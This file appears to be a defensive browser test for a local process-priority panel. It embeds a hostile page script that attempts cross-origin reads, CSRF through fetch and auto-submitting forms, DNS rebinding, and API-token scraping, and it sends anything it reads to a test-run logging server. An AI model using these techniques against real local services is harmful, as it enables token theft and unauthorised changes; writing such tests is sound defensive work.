// Attacks from a hostile page in a real browser (Debian's Chromium). The page is served by the
// test from other loopback origins (another port on 127.0.0.1, and "localhost"), and once more
// under a foreign name that the browser resolves to 127.0.0.1 on the panel's own port (DNS
// rebinding). It tries to read the panel, its token and "/api/status", and to change something
// through every POST endpoint in every way a page can send a request; whatever it manages to
// read it posts back to its own server. Afterwards nothing may have changed and nothing secret
// may have leaked, and a control from the panel's own origin proves that the same checks do
// see a change.
import { test, describe, before, after } from 'node:test';
import assert from 'node:assert/strict';
import fs from 'node:fs';
import http from 'node:http';
import path from 'node:path';
import { chromium } from 'playwright-core';
import { startWithTools, tempDir, waitFor, apiJSON, httpRequest, targets, killWine } from './lib/harness.mjs';
import { chromiumPath, chromiumArgs } from './lib/browser.mjs';
import { startNamed, priorityClasses, follow, NORMAL, BELOW_NORMAL } from './lib/procs.mjs';

// Actions run powercfg, which under Wine on a loaded machine may take seconds to answer.
const slow = { idleMs: 30000 };

const BALANCED = '381b4222-f694-41f0-9685-ff5bb260df2e';
const REBIND = 'rebind.test';

const endpoints = [
  ['/api/apply', { name: 'Live estável', boost: true, power: true }],
  ['/api/discord/apply', { name: 'Gaming', lowPriority: true }],
  ['/api/select', { pid: 1 }],
  ['/api/gpu', { enabled: true }],
  ['/api/restore', {}],
  ['/api/discord/restore', {}],
  ['/api/exit', {}],
];

// The hostile page's script. `panel` is the panel's origin as the page names it ('' for its own
// origin after rebinding), `report` the address its findings go to.
function attackScript(panel, report) {
  return `
const panel = ${JSON.stringify(panel)};
const endpoints = ${JSON.stringify(endpoints)};
const report = (what, data) => fetch(${JSON.stringify(report)}, { method: 'POST', mode: 'no-cors', body: JSON.stringify({ what, data }) }).catch(() => {});
async function attempt(what, fn) {
  try { await report(what, await fn()); } catch (e) { await report(what, 'blocked: ' + e.message); }
}
const read = async (r) => ({ status: r.status, type: r.type, body: await r.text() });
const loaded = (el) => new Promise((resolve) => {
  el.onload = () => resolve('load'); el.onerror = () => resolve('error');
  setTimeout(() => resolve('timeout'), 5000);
});
(async () => {
  await attempt('page, cors', async () => read(await fetch(panel + '/')));
  await attempt('page, no-cors', async () => read(await fetch(panel + '/', { mode: 'no-cors' })));
  await attempt('status, cors', async () => read(await fetch(panel + '/api/status', { headers: { 'X-Pavenor-Token': 'x' } })));
  await attempt('status, no-cors', async () => read(await fetch(panel + '/api/status', { mode: 'no-cors' })));
  // After rebinding the page is same-origin with the panel: it could take the token from the page.
  let token = 'x';
  try { token = /name="api-token" content="([^"]*)"/.exec(await (await fetch(panel + '/')).text())?.[1] ?? 'x'; } catch {}
  for (const [p, body] of endpoints) {
    const json = JSON.stringify(body);
    await attempt(p + ', cors json', async () => read(await fetch(panel + p, { method: 'POST', headers: { 'Content-Type': 'application/json', 'X-Pavenor-Token': token }, body: json })));
    await attempt(p + ', no-cors json', async () => read(await fetch(panel + p, { method: 'POST', mode: 'no-cors', headers: { 'Content-Type': 'application/json', 'X-Pavenor-Token': token }, body: json })));
    await attempt(p + ', no-cors text', async () => read(await fetch(panel + p, { method: 'POST', mode: 'no-cors', headers: { 'Content-Type': 'text/plain' }, body: json })));
  }
  // An auto-submitting form whose text/plain body is JSON.
  await attempt('form', async () => {
    const frame = document.createElement('iframe');
    frame.name = 'sink';
    document.body.append(frame);
    const form = document.createElement('form');
    form.method = 'POST'; form.action = panel + '/api/apply'; form.enctype = 'text/plain'; form.target = 'sink';
    const input = document.createElement('input');
    input.name = '{"name":"Live estável","boost":true,"power":true,"x":"';
    input.value = '"}';
    form.append(input);
    document.body.append(form);
    const done = loaded(frame);
    form.submit();
    await done;
    try { return frame.contentDocument?.body?.innerText ?? 'unreadable'; } catch (e) { return 'unreadable: ' + e.message; }
  });
  // The panel in a frame, read from outside.
  await attempt('iframe', async () => {
    const frame = document.createElement('iframe');
    frame.src = panel + '/';
    document.body.append(frame);
    const how = await loaded(frame);
    try { return how + ': ' + (frame.contentDocument?.documentElement?.outerHTML ?? 'unreadable'); } catch (e) { return how + ': unreadable: ' + e.message; }
  });
  for (const p of ['/', '/api/status', '/api/diagnostics']) {
    await attempt('img ' + p, async () => { const img = new Image(); img.src = panel + p; return loaded(img); });
    await attempt('script ' + p, async () => {
      const s = document.createElement('script'); s.src = panel + p;
      const how = loaded(s); document.head.append(s); return how;
    });
  }
  await report('done', document.location.href);
})();`;
}

function attackPage(panel, report) {
  return `<!doctype html><meta charset="utf-8"><title>prize</title><body><script>${attackScript(panel, report)}</script></body>`;
}

// What state.json holds to undo (the time of the last record may outlive a restoration).
function pending(folder) {
  try {
    return Object.keys(JSON.parse(fs.readFileSync(path.join(folder, 'state.json'), 'utf8'))).filter((k) => k !== 'appliedAt');
  } catch { return []; }
}

// The hostile site: serves the page, logs what it is told.
async function hostileServer() {
  const log = [];
  const server = http.createServer((req, res) => {
    if (req.method === 'POST' && req.url === '/log') {
      let body = '';
      req.on('data', (d) => (body += d));
      req.on('end', () => { try { log.push(JSON.parse(body)); } catch { log.push({ what: 'unparsed', data: body }); } res.end(); });
      return;
    }
    const u = new URL(req.url, 'http://x');
    res.setHeader('Content-Type', 'text/html; charset=utf-8');
    res.end(attackPage(u.searchParams.get('panel') ?? '', `http://127.0.0.1:${server.address().port}/log`));
  });
  await new Promise((r) => server.listen(0, '127.0.0.1', r));
  return { server, log, port: server.address().port };
}

for (const target of targets) {
  const { windows } = target;
  const canRaise = windows || process.getuid() === 0;

  describe(`attacks from a hostile page (${target.name})`, () => {
    let app;
    let browser;
    let hostile;
    let live;
    let discord;
    let scenario;

    before(async () => {
      scenario = path.join(tempDir('pavenor-power-'), 'scenario.json');
      fs.writeFileSync(scenario, JSON.stringify({ active: BALANCED }));
      live = await startNamed('TikTok LIVE Studio.exe', { windows });
      discord = await startNamed('Discord.exe', { windows });
      app = await startWithTools({ windows, powercfg: scenario });
      await follow(app, live.pid, { timeout: 30000 });
      hostile = await hostileServer();
      browser = await chromium.launch({
        executablePath: chromiumPath,
        args: [...chromiumArgs, `--host-resolver-rules=MAP ${REBIND} 127.0.0.1`],
        headless: true,
      });
    });

    after(async () => {
      await browser?.close();
      hostile?.server.close();
      await app?.kill();
      await live?.kill();
      await discord?.kill();
      if (windows) killWine();
    });

    // Everything an attack could change, seen from outside the program.
    const observe = async () => ({
      journal: pending(app.folder),
      priorities: await priorityClasses([live.pid, discord.pid], { windows }),
      plan: JSON.parse(fs.readFileSync(scenario, 'utf8')).active,
      selected: (await apiJSON(app, 'GET', '/api/status')).json.selected,
      gpu: (await apiJSON(app, 'GET', '/api/status')).json.metrics.gpu.enabled,
    });

    // Opens `url` and waits for the attack to report its end. With `script`, the attack runs in
    // whatever document `url` gives (the way a rebound name keeps the attacker's page running).
    async function runAttack(url, { script } = {}) {
      const context = await browser.newContext();
      const page = await context.newPage();
      const first = hostile.log.length;
      await page.goto(url);
      if (script) await page.evaluate(script);
      await waitFor(() => hostile.log.slice(first).some((e) => e.what === 'done'),
        { timeout: 120000, what: 'the hostile page to finish' });
      await context.close();
      return hostile.log.slice(first);
    }

    function assertNothingLeaked(entries, what) {
      const seen = JSON.stringify(entries);
      assert.ok(!seen.includes(app.token), `${what}: the token reached the hostile page`);
      assert.doesNotMatch(seen, /api-token|"metrics"|"ok":true|diagnostico|Pavenor/i, `${what}: the page read the panel`);
      assert.equal(entries.filter((e) => e.what !== 'done').length, 4 + 3 * endpoints.length + 2 + 6, `${what}: every attempt reported`);
    }

    test('another origin on loopback changes nothing and reads nothing', async () => {
      const before = await observe();
      assert.deepEqual(before, { journal: [], priorities: [NORMAL, NORMAL], plan: BALANCED, selected: live.pid, gpu: false });
      for (const [origin, panel] of [
        [`http://127.0.0.1:${hostile.port}`, `http://127.0.0.1:${app.port}`],
        [`http://localhost:${hostile.port}`, `http://127.0.0.1:${app.port}`],
        [`http://127.0.0.1:${hostile.port}`, `http://localhost:${app.port}`],
      ]) {
        const entries = await runAttack(`${origin}/attack.html?panel=${encodeURIComponent(panel)}`);
        assertNothingLeaked(entries, `${origin} against ${panel}`);
        assert.deepEqual(await observe(), before, `${origin} against ${panel}`);
      }
      assert.equal(app.proc.exitCode, null, 'the program still runs');
      assert.equal((await httpRequest(app, { path: '/' })).status, 200, 'the program still serves');
    });

    test('DNS rebinding onto the panel\'s port is refused by Host', async () => {
      const before = await observe();
      // The foreign name resolves to 127.0.0.1, so the page is same-origin with the panel's port
      // and loopback to the browser, whose own private-network checks then stay out of the way.
      const url = `http://${REBIND}:${app.port}/`;
      const report = `http://127.0.0.1:${hostile.port}/log`;
      const entries = await runAttack(url, { script: attackScript('', report) });
      assertNothingLeaked(entries, 'rebinding');
      // Same-origin now, so the page reads the replies: each one is the Host refusal, which
      // proves the requests reached the program and were turned away there.
      const replies = entries.filter((e) => typeof e.data === 'object' && e.data?.type === 'basic');
      assert.ok(replies.length >= 3 * endpoints.length, JSON.stringify(entries));
      for (const r of replies) assert.deepEqual([r.data.status, r.data.body], [403, 'Host inválido\n'], r.what);
      assert.deepEqual(await observe(), before);
      assert.equal((await httpRequest(app, { path: '/' })).status, 200, 'the program still serves');
    });

    test('control: the same request from the panel\'s own page does change a priority', { skip: !canRaise && 'restoring a priority needs root on Linux' }, async () => {
      const before = await observe();
      const context = await browser.newContext();
      const page = await context.newPage();
      await page.goto(app.url);
      const reply = await page.evaluate(async () => {
        const token = document.querySelector('meta[name="api-token"]').content;
        const r = await fetch('/api/discord/apply', {
          method: 'POST', headers: { 'Content-Type': 'application/json', 'X-Pavenor-Token': token },
          body: JSON.stringify({ name: 'Gaming', lowPriority: true }),
        });
        return r.json();
      });
      await context.close();
      assert.equal(reply.ok, true, JSON.stringify(reply));
      assert.deepEqual(await observe(), { ...before, journal: ['discordPriorities'], priorities: [NORMAL, BELOW_NORMAL] });
      assert.equal((await apiJSON(app, 'POST', '/api/restore', {}, slow)).json.ok, true);
      assert.deepEqual(await observe(), { ...before });
    });
  });
}
